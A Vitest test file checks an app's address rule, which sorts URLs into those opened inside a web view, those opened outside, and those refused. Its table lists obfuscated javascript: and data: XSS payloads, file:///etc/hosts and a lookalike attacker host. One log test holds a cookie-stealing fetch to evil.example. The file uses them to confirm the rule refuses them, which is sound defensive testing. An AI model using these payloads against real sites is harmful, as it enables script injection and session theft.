// @vitest-environment jsdom
import { beforeEach, describe, expect, it } from 'vitest';
import { captureLog } from '../net/log_capture';
import { bindOutside } from '../utils/outside_bindings';
import { webViewUse } from '../utils/web_view_rules';
import { type AddressKind, readAddress } from './address_rule';
import { launcher, useLauncher } from './launcher';

const lines = captureLog();
let launched: string[];

// Every test, each table row included, starts with an empty launch record, so what one address
// opened can't count for the next.
beforeEach(() => {
  launched = [];
  bindOutside({
    mobileServerHost: () => 'https://www.sfhhgrain.com',
    // The second table row lies under this address, port 17001 included, and is expected to stay
    // inside.
    middleServerHost: () => 'http://trade.sfhhgrain.com:17001/midservice',
    platformHosts: () => [],
  });
  useLauncher({
    canLaunch: async () => true,
    // Keeps the exact text that reaches the platform launcher, so the tests can compare it with
    // what the rule read.
    launch: async (u) => {
      launched.push(u);
      return true;
    },
  });
});

/**
 * The outcome in a web view only. A "tel:" row is refused here yet has a kind, so the launcher
 * must still open it.
 */
type Use = 'inside' | 'outside' | 'refused';

// Every address a web view or the launcher gets goes through this one rule.
const TABLE: [string, AddressKind | null, Use][] = [
  ['https://h5.esign.cn/mesign/tosign?flow=1', 'web', 'inside'],
  ['http://trade.sfhhgrain.com:17001/midservice/upload/gp_read?x=1', 'web', 'inside'],
  ['HTTPS://H5.ESIGN.CN/auth', 'web', 'inside'],
  ['  https://h5.esign.cn/auth', 'web', 'inside'],
  ['https://promo.example.com/a', 'web', 'outside'],
  ['https://h5.esign.cn.attacker.example/', 'web', 'outside'],
  ['tel:400-800-1234', 'contact', 'refused'],
  ['mailto:service@sfhhgrain.com', 'contact', 'refused'],
  ['weixin://wap/pay?prepayid=1', 'payApp', 'refused'],
  ['alipays://platformapi/startapp?appId=1', 'payApp', 'refused'],
  ['javascript:alert(1)', null, 'refused'],
  ['JaVaScRiPt:alert(1)', null, 'refused'],
  ['   javascript:alert(1)', null, 'refused'],
  ['\u0000javascript:alert(1)', null, 'refused'],
  ['\tjava\nscr\ript:alert(1)', null, 'refused'],
  ['javascript&colon;alert(1)', null, 'refused'],
  ['&#106;avascript:alert(1)', null, 'refused'],
  ['java&#x73;cript:alert(1)', null, 'refused'],
  ['data:text/html,<script>alert(1)</script>', null, 'refused'],
  ['blob:https://h5.esign.cn/3f2a9c1e', null, 'refused'],
  ['file:///etc/hosts', null, 'refused'],
  ['vbscript:msgbox(1)', null, 'refused'],
  ['about:blank', null, 'refused'],
  ['/webView?url=javascript:alert(1)', null, 'refused'],
  ['//h5.esign.cn/auth', null, 'refused'],
  ['', null, 'refused'],
];

describe('the address rule', () => {
  it.each(TABLE)('%j: kind %s, in a web view %s', async (address, kind, use) => {
    // A refused address gives undefined through the optional chaining; it is turned into null
    // because toBe would not match it with the table's null.
    expect(readAddress(address)?.kind ?? null).toBe(kind);
    expect(webViewUse(address).use).toBe(use);
    await launcher().launch(address, 'externalApplication');
    expect(launched).toEqual(kind ? [readAddress(address)?.href] : []);
    // The stub above answers true for everything, so a false can only come from the rule applied
    // ahead of it.
    expect(await launcher().canLaunch(address)).toBe(kind !== null);
  });

  it('refuses the app’s own origin, whatever it is spelt like', () => {
    const own = location.origin;
    // Parsing lowers the case of scheme and host and strips the leading blank before origins are
    // compared, so all three spellings meet the same refusal.
    for (const a of [`${own}/`, `${own.toUpperCase()}/#/webView?url=x`, ` ${own}/index.html`]) {
      expect(readAddress(a)).toBeNull();
      expect(webViewUse(a).use).toBe('refused');
    }
  });

  it('hands on the address as read, so what was checked is what opens', () => {
    // Blanks in front go, scheme and host are lowered, and the tab inside the path is dropped,
    // which joins "a" and "b"; the query stays.
    expect(readAddress('  HTTPS://H5.ESIGN.CN/a\tb?x=1')?.href).toBe('https://h5.esign.cn/ab?x=1');
  });

  it('says in the log what it refused, without the query or the script', async () => {
    // This address has a host, so the log keeps scheme, host and path and drops everything from
    // the "?" on. The next two have no host and leave just their scheme.
    await launcher().launch(`${location.origin}/login?token=tk-1#p`, 'externalApplication');
    await launcher().launch('javascript:fetch("//evil.example/?c="+document.cookie)', 'externalApplication');
    await launcher().launch('data:text/html;base64,PHNjcmlwdD4=', 'externalApplication');
    // The whole list is compared, so an additional line or another order fails too; awaiting each
    // launch keeps the order fixed.
    expect(lines).toEqual([
      `launcher: refused ${location.origin}/login`,
      'launcher: refused javascript:',
      'launcher: refused data:',
    ]);
  });
});
